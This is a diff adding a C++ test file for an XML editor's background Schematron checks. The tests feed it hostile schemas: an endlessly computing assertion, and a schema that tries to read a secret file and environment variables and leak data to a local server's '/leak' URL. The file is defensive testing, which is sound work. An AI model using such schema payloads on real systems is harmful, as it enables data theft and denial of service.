@@ -1,0 +1,226 @@
+// The checks the program runs by itself on the document it shows, against
+// hostile schemas: a Schematron assertion that computes for ever ends at the
+// check's time limit, the error bar showing the error, while the window
+// answers every key at once and opens a document handed over by a second
+// start, and then the program stops computing; a Schematron
+// schema named by the document that asks for a file outside the document's
+// folder, the environment and a server of the test's own on 127.0.0.1 gets
+// none of them (the schema's assertions say so: the success icon), and the
+// server hears nothing; Relax NG and Schematron schemas named on that server
+// are not fetched.
+//
+// TAVRIX_APP_SCREENSHOTS=<folder> keeps the grabs as background-*.ppm.
+#include <arpa/inet.h>
+#include <gtest/gtest.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+#include <xcb/xcb.h>
+
+#include <chrono>
+#include <fstream>
+#include <sstream>
+#include <string>
+
+#include "App/Display/ProgramFixture.h"
+
+// A namespace of its own: the display tests share one unity batch.
+namespace BackgroundChecks {
+namespace {
+
+using namespace TavrixDisplay;
+
+constexpr uint32_t ErrorIconColor = 0xD32F2F, ValidIconColor = 0x2E7D32;
+
+int IconPixels(const TyGrab& G, uint32_t Color) {
+  int N = 0;
+  for (uint32_t P : G.Pixels) N += (P & 0xFFFFFF) == Color;
+  return N;
+}
+
+int ChangedPixels(const TyGrab& A, const TyGrab& B) {
+  if (A.Pixels.size() != B.Pixels.size()) return 1 << 30;
+  int N = 0;
+  for (size_t I = 0; I < A.Pixels.size(); ++I) N += A.Pixels[I] != B.Pixels[I];
+  return N;
+}
+
+// A listening socket on 127.0.0.1 that accepts nothing: whether anything
+// connected to it.
+class TyQuietServer {
+ public:
+  TyQuietServer() {
+    _Socket = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
+    sockaddr_in A{};
+    A.sin_family = AF_INET;
+    A.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    bind(_Socket, reinterpret_cast<sockaddr*>(&A), sizeof A);
+    listen(_Socket, 8);
+    socklen_t L = sizeof A;
+    getsockname(_Socket, reinterpret_cast<sockaddr*>(&A), &L);
+    Port = ntohs(A.sin_port);
+  }
+  ~TyQuietServer() { close(_Socket); }
+  TyQuietServer(const TyQuietServer&) = delete;
+  TyQuietServer& operator=(const TyQuietServer&) = delete;
+  bool Knocked() {
+    const int C = accept(_Socket, nullptr, nullptr);
+    if (C < 0) return false;
+    close(C);
+    return true;
+  }
+  std::string URL(const std::string& Path) const { return "http://127.0.0.1:" + std::to_string(Port) + Path; }
+  int Port = 0;
+
+ private:
+  int _Socket = -1;
+};
+
+class BackgroundChecksDisplay : public TyProgramFixture {
+ protected:
+  // The shipped preferences with the background check's time limit.
+  void WriteTimeLimit(int Seconds) {
+    std::string P = ReadFile(std::filesystem::path(TAVRIX_PROBE_FOLDER) / "Settings" / "Preferences.xml");
+    const std::string Tag = "<background_time_limit>60</background_time_limit>";
+    const size_t At = P.find(Tag);
+    ASSERT_NE(At, std::string::npos);
+    P.replace(At, Tag.size(), "<background_time_limit>" + std::to_string(Seconds) + "</background_time_limit>");
+    const std::filesystem::path Settings = Root / "config" / "Tavrix 22" / "Settings";
+    std::filesystem::create_directories(Settings);
+    std::filesystem::permissions(Settings, std::filesystem::perms::owner_all);
+    std::ofstream(Settings / "Preferences.xml", std::ios::binary) << P;
+  }
+  // The program's processor time (user and system) in seconds.
+  double ProcessorSeconds() const {
+    const std::string Stat = ReadFile("/proc/" + std::to_string(Child) + "/stat");
+    const size_t Close = Stat.rfind(')');
+    if (Close == std::string::npos) return 0;
+    std::istringstream Fields(Stat.substr(Close + 2));
+    std::string F;
+    unsigned long long User = 0, System = 0;
+    for (int I = 3; I <= 15 && Fields >> F; ++I) {
+      if (I == 14) User = std::stoull(F);
+      if (I == 15) System = std::stoull(F);
+    }
+    return double(User + System) / double(sysconf(_SC_CLK_TCK));
+  }
+};
+
+TEST_F(BackgroundChecksDisplay, AnEndlessSchematronAssertionEndsAtTheLimitWhileTheWindowAnswersKeys) {
+  WriteTimeLimit(15);
+  WriteDocument("endless.sch",
+                "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule "
+                "context='/*'><assert test=\"every $i in 1 to 1000000, $j in 1 to 1000000 satisfies string($i + $j) ne "
+                "'x'\">never"
+                "</assert></rule></pattern></schema>\n");
+  const auto File = WriteDocument("endless.xml",
+                                  "<?xml-model href='endless.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>"
+                                  "\n<r>some text to select on this line</r>\n");
+  Start(File);
+  const xcb_window_t W = DocumentWindow(File);
+  ASSERT_NE(W, 0u) << "the document window did not appear";
+  Focus(W);
+  Xdotool({"key", "ctrl+Home", "Down", "Home"});
+  TyGrab Last = SteadyGrab(W);
+
+  // A selection key every step until the error comes: each one shows at once.
+  const auto Began = TyClock::now();
+  auto Slowest = 0ms, Opened = 0ms;
+  int Keys = 0;
+  while (IconPixels(Last, ErrorIconColor) <= 20 && TyClock::now() - Began < 90s) {
+    const auto Pressed = TyClock::now();
+    Xdotool({"key", Keys % 2 == 0 ? "shift+End" : "shift+Home"});
+    const TyGrab Now = GrabUntil(W, 10s, [&](const TyGrab& G) { return ChangedPixels(G, Last) > 100; });
+    Slowest = std::max(Slowest, std::chrono::duration_cast<std::chrono::milliseconds>(TyClock::now() - Pressed));
+    ASSERT_GT(ChangedPixels(Now, Last), 100) << "key " << Keys << " did not show";
+    if (Keys == 2) Keep(Now, "background-endless-selected");
+    Last = SteadyGrab(W);
+    ++Keys;
+    if (Keys == 3) {
+      // A document handed over by a second start opens while the check
+      // computes.
+      const auto Other = WriteDocument("other.xml", "<other/>\n");
+      const auto Handed = TyClock::now();
+      const pid_t Second =
+          SpawnProgram({TAVRIX_PROGRAM, Other.string()}, Environment(), (Root / "second.log").string());
+      ASSERT_GT(Second, 0);
+      ASSERT_EQ(WaitExit(Second, 60s), std::optional<int>(0)) << "the second start did not end";
+      for (int I = 0; I < 400 && Screen->Title(W).find("other.xml") == std::string::npos; ++I)
+        std::this_thread::sleep_for(25ms);
+      EXPECT_NE(Screen->Title(W).find("other.xml"), std::string::npos) << "the handed-over document did not open";
+      Opened = std::chrono::duration_cast<std::chrono::milliseconds>(TyClock::now() - Handed);
+      Keep(SteadyGrab(W), "background-endless-other");
+      // Back to the document whose check computes.
+      Xdotool({"key", "ctrl+Tab"});
+      for (int I = 0; I < 400 && Screen->Title(W).find("endless.xml") == std::string::npos; ++I)
+        std::this_thread::sleep_for(25ms);
+      Last = SteadyGrab(W);
+    }
+  }
+  Keep(Last, "background-endless-stopped");
+  ASSERT_GT(IconPixels(Last, ErrorIconColor), 20) << "no error in the error bar: the check was not stopped";
+  EXPECT_GE(Keys, 4);
+  EXPECT_LT(Slowest, 1500ms) << "a key waited for the check";
+  EXPECT_LT(Opened, 10s) << "the open waited for the check";
+
+  // Stopped, the check computes nothing more.
+  const double Before = ProcessorSeconds();
+  const auto From = TyClock::now();
+  std::this_thread::sleep_for(3s);
+  const double Used = ProcessorSeconds() - Before;
+  const double Elapsed = std::chrono::duration<double>(TyClock::now() - From).count();
+  EXPECT_LT(Used, Elapsed / 3) << "the program went on computing after the stop";
+}
+
+TEST_F(BackgroundChecksDisplay, ASchematronNamedByTheDocumentReadsNothingOutsideItsFoldersNorAServer) {
+  TyQuietServer Server;
+  const std::string Secret = "file://" + (Root / "secret" / "secret.txt").string();
+  const std::string SecretXML = "file://" + (Root / "secret" / "secret.xml").string();
+  std::filesystem::create_directories(Root / "secret");
+  std::ofstream(Root / "secret" / "secret.txt") << "S3cret";
+  std::ofstream(Root / "secret" / "secret.xml") << "<s>S3cret</s>";
+  WriteDocument("beside.txt", "a lookup beside the document");
+  WriteDocument("hostile.sch",
+                "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule context='/*'>"
+                "<assert test=\"unparsed-text-available('beside.txt')\">beside</assert>"
+                "<assert test=\"not(unparsed-text-available('" +
+                    Secret + "'))\">text</assert><assert test=\"not(doc-available('" + SecretXML +
+                    "'))\">doc</assert><assert test=\"empty(environment-variable('HOME'))\">environment</assert>"
+                    "<assert test=\"empty(available-environment-variables())\">environment names</assert>"
+                    "<assert test=\"not(doc-available(concat('" +
+                    Server.URL("/leak?d=") +
+                    "', encode-for-uri(string(unparsed-text-available('beside.txt'))))))\">server</assert>"
+                    "</rule></pattern></schema>\n");
+  const auto File = WriteDocument(
+      "hostile.xml", "<?xml-model href='hostile.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>\n<r/>\n");
+  Start(File);
+  const xcb_window_t W = DocumentWindow(File);
+  ASSERT_NE(W, 0u) << "the document window did not appear";
+  Focus(W);
+  const TyGrab G = GrabUntil(
+      W, 90s, [](const TyGrab& G) { return IconPixels(G, ValidIconColor) > 20 || IconPixels(G, ErrorIconColor) > 20; });
+  Keep(G, "background-hostile");
+  EXPECT_GT(IconPixels(G, ValidIconColor), 20) << "an assertion failed: the schema reached what it asked for";
+  EXPECT_EQ(IconPixels(G, ErrorIconColor), 0);
+  EXPECT_FALSE(Server.Knocked()) << "the check called the server";
+}
+
+TEST_F(BackgroundChecksDisplay, GrammarsNamedOnAServerAreNotFetched) {
+  TyQuietServer Server;
+  const auto File = WriteDocument("remote.xml", "<?xml-model href='" + Server.URL("/g.rng") +
+                                                    "' schematypens='http://relaxng.org/ns/structure/1.0'?>\n"
+                                                    "<?xml-model href='" +
+                                                    Server.URL("/s.sch") +
+                                                    "' schematypens='http://purl.oclc.org/dsdl/schematron'?>\n<r/>\n");
+  Start(File);
+  const xcb_window_t W = DocumentWindow(File);
+  ASSERT_NE(W, 0u) << "the document window did not appear";
+  Focus(W);
+  const TyGrab G = GrabUntil(W, 90s, [](const TyGrab& G) { return IconPixels(G, ErrorIconColor) > 20; });
+  Keep(G, "background-remote-grammars");
+  EXPECT_GT(IconPixels(G, ErrorIconColor), 20) << "the refused grammars are not reported";
+  EXPECT_FALSE(Server.Knocked()) << "a grammar was fetched from the server";
+}
+
+}  // namespace
+}  // namespace BackgroundChecks
